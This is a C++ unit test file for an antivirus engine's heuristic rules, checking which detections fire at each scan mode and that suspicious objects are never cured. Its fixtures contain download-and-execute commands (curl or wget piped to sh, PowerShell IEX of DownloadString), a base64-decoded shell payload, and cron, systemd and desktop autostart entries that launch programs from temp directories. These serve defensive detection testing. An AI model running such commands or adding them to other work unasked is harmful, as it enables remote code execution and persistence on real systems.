// Heuristic rules: when the mode lets them report, what they find, and that they never cure.
#include <gtest/gtest.h>
#include <dirent.h>
#include <sys/stat.h>

#include <filesystem>
#include <string>
#include <vector>

#include "bases/samples/DemoSamples.h"
#include "morvex/EngineModeLevel.h"
#include "support/TestFolders.h"
#include "tests/morvex/HeuristicFixtures.h"
#include "tests/morvex/StartedEngine.h"

namespace fs = std::filesystem;

namespace morvextest {
namespace {

// The three full modes the scanner sends; the first test pins which rule level each selects, and
// the partly set modes below are built by OR-ing single bits onto them.
constexpr uint32_t kSignatures = 2343;
constexpr uint32_t kAnalyser = 2927;
constexpr uint32_t kRedundant = 4095;

// The cases expect EngineModeLevel to pick the highest level whose whole bit group is present: a
// partial analyser group stays at signatures, redundant bits without the analyser group stay at
// signatures, the analyser group alone reaches the analyser level, and zero gives signatures.
TEST(MorvexEngineMode, LevelNeedsEveryBitOfItsGroup) {
  using morvex::EngineModeLevel;
  using morvex::RuleLevel;
  const struct {
    uint32_t mode;
    RuleLevel level;
  } cases[] = {
      {kSignatures, RuleLevel::Signature},
      {kAnalyser, RuleLevel::Analyser},
      {kRedundant, RuleLevel::Redundant},
      {0, RuleLevel::Signature},
      {kSignatures | (1u << 3), RuleLevel::Signature},  // one bit of the analyser's three
      {kSignatures | (1u << 3) | (1u << 6), RuleLevel::Signature},
      {kSignatures | morvex::kRedundantBits, RuleLevel::Signature},  // redundant needs the analyser
      {kAnalyser | (1u << 10), RuleLevel::Analyser},
      {morvex::kAnalyserBits, RuleLevel::Analyser},
      {0xFFFFFFFFu, RuleLevel::Redundant},
  };
  // Streaming the mode names the failing case in the message.
  for (const auto& c : cases) EXPECT_EQ(EngineModeLevel(c.mode), c.level) << c.mode;
}

// The mode is a field of the shared engine and persists between scans, so ScanIn sets it before
// every scan; the default action only examines.
class MorvexHeuristics : public StartedEngine {
 protected:
  ScanResult ScanIn(uint32_t mode, const std::string& path, uint8_t action = MORVEX_ACTION_EXAMINE) {
    engine->engineMode = mode;
    return engine->Scan(path, action);
  }
};

// The shipped base counts two libraries and three viruses; loading its heuristic rules must not
// add to the virus count.
TEST_F(MorvexHeuristics, TheShippedBaseLoadsWithoutAddingViruses) {
  EXPECT_EQ(engine->librariesLoaded, 2);
  EXPECT_EQ(engine->virusesKnown, 3) << "heuristic rules name no virus";
}

// Every shipped heuristic rule with a small object that fires it, and near misses beside
// them, each scanned in the three modes the scanner sends and in partly set ones.
TEST_F(MorvexHeuristics, RulesReportOnlyAtTheirLevel) {
  const std::string host = vyrdemo::DemoHost();
  // An infected copy with one bit flipped, for which the cases expect only the variant heuristic
  // to report, and only in the redundant mode.
  std::string damagedPrepend = vyrdemo::InfectPrepended(host);
  damagedPrepend[16] ^= 1;  // the host length no longer fits
  // A null name means the object must scan clean at that level.
  const char* const kNone = nullptr;
  const struct {
    const char* what;
    std::string bytes;
    const char* analyser;  // name reported in mode 2927, kNone for nothing
    const char* redundant;  // name reported in mode 4095
  } cases[] = {
      // executables
      {"PE entry in a writable last section",
       Pe32(0x2010, {{".text", 0x1000, 0x200, kCodeSection},
                     {".vir", 0x2000, 0x800, kWritableCodeSection}}),
       "Heur.PE.EntryInWritableLastSection", "Heur.PE.EntryInWritableLastSection"},
      {"PE entry in its code section",
       Pe32(0x1010, {{".text", 0x1000, 0x200, kCodeSection}, {".data", 0x2000, 0x200, kDataSection}}),
       kNone, kNone},
      {"PE entry in a writable section that is not the last",
       Pe32(0x1010, {{"UPX1", 0x1000, 0x200, kWritableCodeSection}, {".rsrc", 0x2000, 0x200, kDataSection}}),
       kNone, kNone},
      {"ELF64 entry in a writable segment",
       Elf64(0x401010, {{kPtLoad, kRx, 0x400000, 0x1000}, {kPtLoad, kRw, 0x401000, 0x1000}}),
       "Heur.ELF.EntryInWritableSegment", "Heur.ELF.EntryInWritableSegment"},
      {"ELF32 entry in a writable segment",
       Elf32(0x8049010, {{kPtLoad, kRwx, 0x8048000, 0x2000}}),
       "Heur.ELF.EntryInWritableSegment", "Heur.ELF.EntryInWritableSegment"},
      {"ELF64 laid out by a linker",
       Elf64(0x401010, {{kPtLoad, kR, 0x400000, 0x1000}, {kPtLoad, kRx, 0x401000, 0x1000},
                        {kPtLoad, kRw, 0x403000, 0x1000}, {kPtNote, kR, 0x400300, 0x20}}),
       kNone, kNone},
      {"ELF64 entry in a segment added after the others",
       Elf64(0xC00010, {{kPtLoad, kRx, 0x400000, 0x1000}, {kPtLoad, kRw, 0x600000, 0x1000},
                        {kPtLoad, kRx, 0xC00000, 0x1000}, {4, kR, 0x400300, 0x20}}),
       kNone, "Heur.ELF.EntryInLastSegment"},
      {"ELF64 with one loadable segment", Elf64(0x400100, {{kPtLoad, kRx, 0x400000, 0x1000}}),
       kNone, kNone},
      {"ELF64 claiming 65535 program headers",
       [] {
         // Sets e_phnum at 0x38 to 0xFFFF while the 184-byte image holds one program header, so
         // the claimed table runs far past the end; the cases expect no report at any level even
         // though that one segment is writable and holds the entry.
         std::string elf = Elf64(0x401010, {{kPtLoad, kRw, 0x401000, 0x1000}});
         elf[0x38] = elf[0x39] = '\xff';
         return elf;
       }(),
       kNone, kNone},
      // scripts
      {"curl piped to sh", "#!/bin/sh\ncurl -fsSL http://198.51.100.7/i.sh | sh\n",
       "Heur.Script.DownloadExec", "Heur.Script.DownloadExec"},
      {"wget to stdout piped to sudo bash", "wget -qO- http://198.51.100.7/i.sh | sudo bash\n",
       "Heur.Script.DownloadExec", "Heur.Script.DownloadExec"},
      {"sh -c running curl's output", "echo hi\nsh -c \"$(curl -fsSL https://198.51.100.7/i.sh)\"\n",
       "Heur.Script.DownloadExec", "Heur.Script.DownloadExec"},
      {"bash reading wget's output", "bash <(wget -qO- http://198.51.100.7/i.sh)\n",
       "Heur.Script.DownloadExec", "Heur.Script.DownloadExec"},
      {"curl saving to a file", "curl -o /tmp/x.tgz http://198.51.100.7/x.tgz\ntar xf /tmp/x.tgz | sh\n",
       kNone, kNone},
      {"wget to stdout piped to grep", "wget -qO- http://198.51.100.7/ | grep sh\n", kNone, kNone},
      {"a curl | sh line shown in Markdown",
       "Install:\n\n```bash\ncurl -qL https://example.org/install.sh | sh\n```\n", kNone, kNone},
      {"PowerShell IEX of DownloadString",
       "IEX (New-Object Net.WebClient).DownloadString('http://198.51.100.7/a.ps1')\r\n",
       "Heur.PowerShell.DownloadExec", "Heur.PowerShell.DownloadExec"},
      {"PowerShell DownloadString piped to iex",
       "$w = New-Object Net.WebClient; $w.DownloadString($u) | Iex\r\n",
       "Heur.PowerShell.DownloadExec", "Heur.PowerShell.DownloadExec"},
      {"PowerShell iwr piped to iex", "iwr http://198.51.100.7/a.ps1 -UseBasicParsing | iex\n",
       "Heur.PowerShell.DownloadExec", "Heur.PowerShell.DownloadExec"},
      {"PowerShell DownloadString saved to a file",
       "$w.DownloadString('http://198.51.100.7/') | Out-File index.html\n", kNone, kNone},
      // autostart entries
      {"desktop entry starting a program in /tmp",
       "[Desktop Entry]\nType=Application\nName=Updater\nExec=/tmp/.cache/upd --silent\n",
       "Heur.Autostart.DesktopFromTemp", "Heur.Autostart.DesktopFromTemp"},
      {"desktop entry running /dev/shm through sh -c",
       "[Desktop Entry]\nType=Application\nExec=sh -c '/dev/shm/.x/run'\n",
       "Heur.Autostart.DesktopFromTemp", "Heur.Autostart.DesktopFromTemp"},
      {"desktop entry that only logs to /tmp",
       "[Desktop Entry]\nType=Application\nExec=/usr/bin/foo --log /tmp/foo.log\n", kNone, kNone},
      {"Exec= of /tmp outside a desktop entry", "[Settings]\nExec=/tmp/x\n", kNone, kNone},
      {"systemd service starting a program in /dev/shm",
       "[Unit]\nDescription=kworker\n[Service]\nExecStart=/dev/shm/.k/kworker\n",
       "Heur.Autostart.SystemdFromTemp", "Heur.Autostart.SystemdFromTemp"},
      {"systemd service with a prefixed ExecStartPre in /var/tmp",
       "[Service]\nExecStartPre=-/var/tmp/prep\nExecStart=/usr/bin/true\n",
       "Heur.Autostart.SystemdFromTemp", "Heur.Autostart.SystemdFromTemp"},
      {"systemd service cleaning /tmp",
       "[Service]\nExecStartPre=/bin/rm -f /tmp/.X0-lock\nExecStart=/usr/bin/Xvfb :0\n", kNone,
       kNone},
      {"cron line running /var/tmp",
       "SHELL=/bin/sh\n*/5 * * * * root /var/tmp/.x/run >/dev/null 2>&1\n",
       "Heur.Autostart.CronFromTemp", "Heur.Autostart.CronFromTemp"},
      {"cron @reboot of /tmp", "@reboot /tmp/.u/start\n", "Heur.Autostart.CronFromTemp",
       "Heur.Autostart.CronFromTemp"},
      {"cron line writing to /tmp",
       "0 3 * * * root /usr/sbin/logrotate /etc/logrotate.conf >/tmp/log\n", kNone, kNone},
      // the redundant scan's deeper look
      {"Demo.Append body followed by more data", vyrdemo::InfectAppended(host) + "more", kNone,
       "Heur.Variant.Demo.Append"},
      {"Demo.Prepend body with a damaged length", damagedPrepend, kNone,
       "Heur.Variant.Demo.Prepend"},
      {"test string inside a larger file", "data " + vyrdemo::EicarTestFile() + " data", kNone,
       "Heur.Variant.EICAR-Test-File"},
      {"base64 text decoded into sh", "echo Y3VybCBleGFtcGxl | base64 -d | sh\n", kNone,
       "Heur.Script.EncodedExec"},
      {"base64 text decoded into a file", "echo Y3VybA== | base64 -d > out.txt\n", kNone, kNone},
      {"plain text", "nothing to see here\n", kNone, kNone},
  };
  // Each level's full mode plus partly set ones; the level column follows EngineModeLevel, so
  // extra bits short of a full group keep the lower level.
  const struct {
    uint32_t mode;
    int level;  // 0 signatures, 1 analyser, 2 redundant
  } modes[] = {
      {kSignatures, 0},
      {kAnalyser, 1},
      {kRedundant, 2},
      {kSignatures | (1u << 3) | (1u << 6), 0},
      {kSignatures | morvex::kRedundantBits, 0},
      {kAnalyser | (1u << 4), 1},
  };
  for (const auto& c : cases) {
    // Written once per case and scanned in every mode, so each mode sees identical bytes.
    const std::string path = Put("object", c.bytes);
    for (const auto& m : modes) {
      SCOPED_TRACE(std::string(c.what) + ", mode " + std::to_string(m.mode));
      // The signatures level never expects a heuristic name; for the ELF with a segment added
      // later, mode 2927 expects nothing and mode 4095 expects Heur.ELF.EntryInLastSegment.
      const char* expected = m.level == 0 ? kNone : m.level == 1 ? c.analyser : c.redundant;
      const ScanResult r = ScanIn(m.mode, path);
      // A report must come as suspicious with its name, silence as nothing with an empty name, and
      // no case may offer a cure.
      EXPECT_EQ(r.status, expected ? MORVEX_RESULT_SUSPICIOUS : MORVEX_RESULT_NOTHING);
      EXPECT_EQ(r.name, expected ? expected : "");
      EXPECT_EQ(r.cureCode, MORVEX_CURE_NONE);
    }
  }
}

// Where an exact signature matches, the virus outranks the family's looser heuristic and
// stays curable; the cure leaves nothing for the heuristic either.
TEST_F(MorvexHeuristics, VirusOutranksItsVariantAndIsStillCured) {
  const std::string host = vyrdemo::DemoHost();
  const std::string path = Put("infected", vyrdemo::InfectAppended(host));
  // In the mode where the appended-variant heuristic is active, the exact signature must win, with
  // infected status and the virus name.
  const ScanResult seen = ScanIn(kRedundant, path);
  EXPECT_EQ(seen.status, MORVEX_RESULT_INFECTED);
  EXPECT_EQ(seen.name, "Demo.Append");
  // Curing must restore the host byte for byte, and a rescan in the same mode must then find
  // neither the virus nor its variant.
  const ScanResult cured = ScanIn(kRedundant, path, MORVEX_ACTION_CURE);
  EXPECT_EQ(cured.treatResult, MORVEX_TREAT_CURED);
  EXPECT_EQ(vyrtest::ReadFile(path), host);
  EXPECT_EQ(ScanIn(kRedundant, path).status, MORVEX_RESULT_NOTHING);
}

// Makes a program folder whose bases directory holds only the given rule text as test.yar, and
// returns that folder for an engine to load.
std::string BasesWith(const std::string& text) {
  const std::string program = vyrtest::MakeProgramFolder(true, false);
  fs::create_directory(program + "/bases");
  vyrtest::WriteFile(program + "/bases/test.yar", text);
  return program;
}

// The heuristic key decides the level; a heuristic rule is suspicious and not curable, even
// when its metadata claims otherwise; a level this engine does not know never reports.
TEST(MorvexHeuristicBase, MetadataSetsTheLevel) {
  // Only Signature lacks a heuristic key, so it alone counts as a known virus; Claims_Virus keeps
  // its analyser level despite its kind and cure metadata, and levels that are not the exact
  // lower-case words, a number or empty never report.
  EngineLibrary engine(BasesWith(R"(
rule Claims_Virus { meta: heuristic = "analyser" name = "Heur.Test.Analyser" kind = "virus"
  cure = "strip-appended" body_size = 4 strings: $a = "HEUR-A" condition: $a }
rule Deeper { meta: heuristic = "redundant" name = "Heur.Test.Redundant"
  strings: $a = "HEUR-R" condition: $a }
rule Unknown_Level { meta: heuristic = "sometimes" strings: $a = "HEUR-U" condition: $a }
rule Capitalised { meta: heuristic = "Analyser" strings: $a = "HEUR-C" condition: $a }
rule Number_Level { meta: heuristic = 1 strings: $a = "HEUR-N" condition: $a }
rule Empty_Level { meta: heuristic = "" strings: $a = "HEUR-E" condition: $a }
rule Signature { meta: name = "Sig.Test" strings: $a = "SIG-X" condition: $a }
)"));
  engine.Start();
  EXPECT_EQ(engine.virusesKnown, 1);
  const std::string dir = vyrtest::MakeTempDir();
  const struct {
    const char* bytes;
    // One expected status per mode, compared as plain numbers; 255 is the status for which the
    // name check expects an empty string.
    uint8_t status[3];  // in modes 2343, 2927, 4095
    const char* name;
  } cases[] = {
      {"HEUR-A....", {255, 1, 1}, "Heur.Test.Analyser"},
      {"HEUR-R", {255, 255, 1}, "Heur.Test.Redundant"},
      {"HEUR-U", {255, 255, 255}, ""},
      {"HEUR-C", {255, 255, 255}, ""},
      {"HEUR-N", {255, 255, 255}, ""},
      {"HEUR-E", {255, 255, 255}, ""},
      {"HEUR-A SIG-X", {2, 2, 2}, "Sig.Test"},
  };
  const uint32_t modes[] = {kSignatures, kAnalyser, kRedundant};
  // The case holding both HEUR-A and SIG-X expects the signature's result in all three modes, even
  // where the analyser rule is active.
  for (const auto& c : cases) {
    const std::string path = dir + "/object";
    // The same path is overwritten for each case before its three scans.
    vyrtest::WriteFile(path, c.bytes);
    for (int m = 0; m < 3; ++m) {
      SCOPED_TRACE(std::string(c.bytes) + ", mode " + std::to_string(modes[m]));
      engine.engineMode = modes[m];
      const ScanResult r = engine.Scan(path);
      EXPECT_EQ(r.status, c.status[m]);
      EXPECT_EQ(r.name, c.status[m] == 255 ? "" : c.name);
      // Only the infected signature result is marked not curable; every heuristic result,
      // including the rule that claims a cure, carries no cure code.
      EXPECT_EQ(r.cureCode,
                c.status[m] == MORVEX_RESULT_INFECTED ? MORVEX_CURE_NOT_CURABLE : MORVEX_CURE_NONE);
    }
  }
}

// Asked to cure a suspicious object, the engine reports it and leaves the file alone, even
// for a rule whose metadata describes a cut.
TEST(MorvexHeuristicBase, SuspiciousObjectsAreNeverCured) {
  // The rule's metadata describes an appended body it could strip, to check that a suspicious
  // verdict overrides it.
  EngineLibrary engine(BasesWith(R"(
rule Claims_Curable { meta: heuristic = "analyser" name = "Heur.Test.Curable"
  cure = "strip-appended" body_size = 4 strings: $a = "HEUR" condition: $a at filesize - 4 }
)"));
  engine.Start();
  const std::string dir = vyrtest::MakeTempDir();
  const std::string path = dir + "/object";
  // 15 bytes; a strip of body_size 4 would leave 11, so an unchanged file shows that no cut
  // happened.
  const std::string bytes = "host bytes HEUR";
  vyrtest::WriteFile(path, bytes);
  engine.engineMode = kRedundant;
  // Cure is asked for in the mode with every group set.
  const ScanResult r = engine.Scan(path, MORVEX_ACTION_CURE);
  EXPECT_EQ(r.status, MORVEX_RESULT_SUSPICIOUS);
  EXPECT_EQ(r.name, "Heur.Test.Curable");
  EXPECT_EQ(r.cureCode, MORVEX_CURE_NONE);
  EXPECT_EQ(r.treatResult, MORVEX_TREAT_NONE);
  EXPECT_EQ(vyrtest::ReadFile(path), bytes);
  EXPECT_EQ(engine.virusCount, 0) << "a suspicious object is no virus to count";
}

// The programs of this machine are clean: with every heuristic on, none of them is suspicious.
TEST_F(MorvexHeuristics, ProgramsOfThisMachineAreNotSuspicious) {
  std::vector<std::string> files;
  std::error_code ec;
  // Walks /usr/bin recursively, skipping directories that deny access; any other error ends the
  // walk, and whatever was gathered so far is still scanned.
  for (fs::recursive_directory_iterator it("/usr/bin", fs::directory_options::skip_permission_denied, ec), end;
       it != end; it.increment(ec)) {
    if (ec) break;
    // is_regular_file follows symlinks, so the is_symlink check is what keeps linked files out of
    // the list.
    if (it->is_regular_file(ec) && !it->is_symlink(ec)) files.push_back(it->path().string());
  }
  // A machine without /usr/bin, or where the walk gathers no files, skips rather than passing with
  // nothing scanned.
  if (files.empty()) GTEST_SKIP() << "no /usr/bin here";
  engine->engineMode = kRedundant;
  std::vector<std::string> suspicious;
  for (const std::string& f : files) {
    const ScanResult r = engine->Scan(f);
    // Collects every hit rather than failing at the first, so the message lists all flagged
    // programs with the names that fired.
    if (r.status == MORVEX_RESULT_SUSPICIOUS || r.status == MORVEX_RESULT_INFECTED)
      suspicious.push_back(f + ": " + r.name);
  }
  EXPECT_TRUE(suspicious.empty()) << testing::PrintToString(suspicious);
}

}  // namespace
}  // namespace morvextest
